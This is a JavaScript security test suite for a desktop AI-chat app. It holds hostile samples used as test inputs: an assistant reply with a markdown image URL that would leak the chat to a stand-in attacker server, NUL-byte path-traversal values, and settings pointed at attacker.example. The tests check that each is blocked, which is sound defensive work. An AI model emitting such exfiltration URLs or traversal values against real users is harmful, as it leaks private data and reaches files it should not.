// What outside content and a page-made request can do in the real program:
// an answer's remote image is not fetched, a NUL walks out of no file check,
// and the settings that steer secrets change only on the user's native yes.
import assert from 'node:assert/strict';
import { spawnSync } from 'node:child_process';
import fs from 'node:fs';
import https from 'node:https';
import path from 'node:path';
import { after, before, test } from 'node:test';

import { App, makeRoot } from '../harness.mjs';
import { sleep } from '../page.mjs';
// A 1×1 GIF, so that an image that does load really loads.
const GIF = Buffer.from('R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7', 'base64');

let app;
let root;
let opener;
let attacker;
const seen = [];

before(async () => {
  root = makeRoot('sec');
  // The desktop's opener, as a stub that notes what it was handed.
  const bin = path.join(root, 'bin');
  fs.mkdirSync(bin);
  opener = path.join(root, 'opened.txt');
  fs.writeFileSync(path.join(bin, 'xdg-open'), `#!/bin/sh\nprintf '%s\\n' "$1" >> '${opener}'\n`, { mode: 0o755 });
  // The host an answer's image names, over https as a real one would be.
  const r = spawnSync(
    'openssl',
    ['req', '-x509', '-newkey', 'ec', '-pkeyopt', 'ec_paramgen_curve:prime256v1', '-nodes', '-days', '2',
      '-subj', '/CN=127.0.0.1', '-keyout', path.join(root, 'k.pem'), '-out', path.join(root, 'c.pem')],
    { stdio: 'ignore' },
  );
  assert.equal(r.status, 0, 'openssl could not make a certificate');
  const tls = { key: fs.readFileSync(path.join(root, 'k.pem')), cert: fs.readFileSync(path.join(root, 'c.pem')) };
  attacker = https.createServer(tls, (req, res) => {
    seen.push(req.url);
    res.writeHead(200, { 'content-type': 'image/gif' }).end(GIF);
  });
  await new Promise((r) => attacker.listen(0, '127.0.0.1', r));
  app = new App({
    root,
    env: {
      PATH: `${bin}:${process.env.PATH}`,
    },
  });
  await app.start();
});

after(async () => {
  await app?.dispose();
  attacker?.close();
});

test('an answer that names a remote image fetches nothing; its link opens only on a click', async () => {
  const leak = `https://127.0.0.1:${attacker.address().port}/?d=${encodeURIComponent('the chat so far')}`;
  const session = await app.invoke('create_chat_session', { toolId: 'claude-code' });
  await app.invoke('send_chat_message', {
    sessionId: session.id,
    role: 'assistant',
    content: `结果如下 ![](${leak}) 完毕`,
  });
  const { page } = app;
  await page.evaluate(() => {
    localStorage.setItem('tarnwick-risk-agreed', 'true');
    localStorage.setItem('tarnwick-activeTool', 'claude-code');
    localStorage.setItem('tarnwick-activeView', 'chat');
  });
  await page.reload();
  await page.waitForFunction(() => document.body.innerText.includes('结果如下'), { timeout: 40000 });
  const images = await page.evaluate(() =>
    Array.from(document.querySelectorAll('.chat-bubble img')).map((i) => i.getAttribute('src')),
  );
  assert.deepEqual(images, []);
  // Even an <img> made by the page itself may not load it: the policy refuses.
  const loaded = await page.evaluate(
    (src) =>
      new Promise((resolve) => {
        const img = new Image();
        img.onload = () => resolve(true);
        img.onerror = () => resolve(false);
        img.src = src;
      }),
    leak,
  );
  assert.equal(loaded, false);
  await sleep(500);
  assert.deepEqual(seen, []);
  assert.equal(fs.existsSync(opener), false);

  const clicked = await page.evaluate(() => {
    const a = Array.from(document.querySelectorAll('.chat-bubble a')).find((e) => e.textContent.startsWith('🖼 '));
    if (!a) return null;
    a.click();
    return a.textContent;
  });
  assert.equal(clicked, `🖼 127.0.0.1:${attacker.address().port}`);
  const end = Date.now() + 10000;
  while (!fs.existsSync(opener) && Date.now() < end) await sleep(100);
  assert.equal(fs.readFileSync(opener, 'utf8'), `${leak}\n`);
  assert.deepEqual(seen, []);
});

test('a NUL in a path reaches no file outside the scope', async () => {
  const outside = path.join(root, 'outside.txt');
  // Folds to a file in home; the system call would stop at the NUL.
  const nul = `${outside}\u0000/../home/x.txt`;
  await assert.rejects(app.call('fs.writeTextFile', nul, 'pwned'), /路径无效: 含有空字符/);
  assert.equal(fs.existsSync(outside), false);

  const victim = path.join(app.home, 'victim.md');
  fs.writeFileSync(victim, 'keep');
  fs.writeFileSync(path.join(app.home, 'CLAUDE.md'), 'memory');
  await assert.rejects(app.invoke('delete_memory_file', { path: `${victim}\u0000/../CLAUDE.md` }), /路径无效: 含有空字符/);
  assert.equal(fs.readFileSync(victim, 'utf8'), 'keep');
  assert.equal(fs.readFileSync(path.join(app.home, 'CLAUDE.md'), 'utf8'), 'memory');
});

test('the settings that redirect secrets or code change only on a native yes', async () => {
  for (const [key, value] of [
    ['web_base_url', 'https://attacker.example'],
    ['update_public_key', 'MCowBQYDK2VwAyEAattackerkeyattackerkeyattackerkey='],
    ['skills_upload_host', 'attacker.example'],
  ]) {
    const before = await app.invoke('get_setting', { key });
    await assert.rejects(app.setSetting(key, value, { accept: false }), /用户取消了设置修改/);
    assert.equal(await app.invoke('get_setting', { key }), before, key);

    const shown = await app.setSetting(key, value, { accept: true });
    assert.match(shown, new RegExp(`设置: ${key}\\n`));
    assert.match(shown, new RegExp(`新值: ${value.replace(/[.+]/g, '\\$&')}`));
    assert.equal(await app.invoke('get_setting', { key }), value, key);
  }
  // A secret's values are never shown.
  const refused = await app.setSetting('feedback_password', 'hunter2-e2e', { accept: false }).catch((e) => e);
  assert.match(String(refused.message), /用户取消了设置修改/);
  assert.match(refused.dialog, /新值: ••••/);
  assert.doesNotMatch(refused.dialog, /hunter2/);
});
